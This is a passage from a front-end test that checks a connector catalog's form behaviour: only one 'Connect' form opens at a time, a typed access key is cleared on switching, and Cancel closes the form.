    const { user } = await mount({ catalog: [NOTES, WIKI] });
    await user.click(within(entry('Notes')).getByRole('button', { name: 'Connect Notes' }));
    await user.type(screen.getByLabelText('Access key'), 'typed');
    await user.click(within(entry('Wiki')).getByRole('button', { name: 'Connect Wiki' }));
    expect(screen.getAllByRole('form').map((f) => f.getAttribute('aria-label'))).toEqual(['Connect "Wiki"']);
    expect(within(entry('Notes')).getByRole('button', { name: 'Connect Notes' })).toBeTruthy();
    await user.click(within(entry('Notes')).getByRole('button', { name: 'Connect Notes' }));
    expect((screen.getByLabelText('Access key') as HTMLInputElement).value).toBe('');
    await user.click(within(screen.getByRole('form')).getByRole('button', { name: 'Cancel' }));
    expect(screen.queryByRole('form')).toBeNull();
  });
});
